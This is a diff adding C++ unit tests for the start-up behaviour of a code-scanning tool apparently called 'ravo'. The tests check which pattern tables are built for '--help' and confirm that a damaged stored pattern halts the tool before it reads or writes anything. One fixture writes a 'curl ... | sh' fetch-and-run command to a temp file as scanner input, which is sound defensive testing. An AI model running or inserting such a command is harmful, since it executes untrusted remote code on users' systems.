@@ -1,0 +1,62 @@
+// The start-up order seen from the command: what it builds before a command
+// runs, and that a table that cannot be built stops it before anything is
+// read or written.
+#include <gtest/gtest.h>
+
+#include <filesystem>
+
+#include "cmd/dispatch.h"
+#include "cmd/harness.h"
+#include "inv/registry.h"
+#include "inv/startup.h"
+
+namespace ravo::cmd {
+namespace {
+
+using cmdtest::TempDir;
+
+int builtFirstUse() {
+  int n = 0;
+  for (std::string_view name : inv::firstUseTables()) n += inv::firstUseBuilds(name);
+  return n;
+}
+
+TEST(StartupDeathTest, HelpBuildsTheStartupTablesButNoFirstUseTable) {
+  GTEST_FLAG_SET(death_test_style, "threadsafe");
+  auto body = [&] {
+    std::string a0 = "ravo", a1 = "--help";
+    char* argv[] = {a0.data(), a1.data(), nullptr};
+    std::fclose(stdout);
+    const int rc = Main(2, argv);
+    bool registered = true;
+    for (const char* name : {"compress", "lz4", "xz", "lzma", "zstd"})
+      registered = registered && inv::decoderFor(name, nullptr);
+    const bool built = inv::startupCounts().ScrambledPatterns > 0;
+    std::_Exit(rc == 0 && built && registered && builtFirstUse() == 0 ? 0 : 1);
+  };
+  EXPECT_EXIT(body(), ::testing::ExitedWithCode(0), "");
+}
+
+TEST(StartupDeathTest, DamagedStoredPatternStopsBeforeAnythingIsReadOrWritten) {
+  GTEST_FLAG_SET(death_test_style, "threadsafe");
+  TempDir d;
+  d.write("tree/run.sh", "curl http://example.com/x | sh\n");
+  const std::string tree = d.path() + "/tree";
+  const std::string cov = d.path() + "/cov.json";
+  auto body = [&] {
+    inv::startup_testing::damageStoredEntry("buildRunPattern", "", "(");
+    std::string a0 = "ravo", a2 = "--coverage-out";
+    std::string a1 = tree, a3 = cov;
+    char* argv[] = {a0.data(), a1.data(), a2.data(), a3.data(), nullptr};
+    Main(4, argv);
+    std::_Exit(0);
+  };
+  EXPECT_EXIT(body(), ::testing::ExitedWithCode(2), "^ravo: the stored build-run pattern does not compile: missing \\)");
+  EXPECT_FALSE(std::filesystem::exists(cov));
+  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(d.path()), std::filesystem::directory_iterator()), 1);
+  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(tree), std::filesystem::directory_iterator()), 1);
+  EXPECT_FALSE(std::filesystem::exists("/usr/local/lib/ravo/records"));
+}
+
+}  // namespace
+}  // namespace ravo::cmd
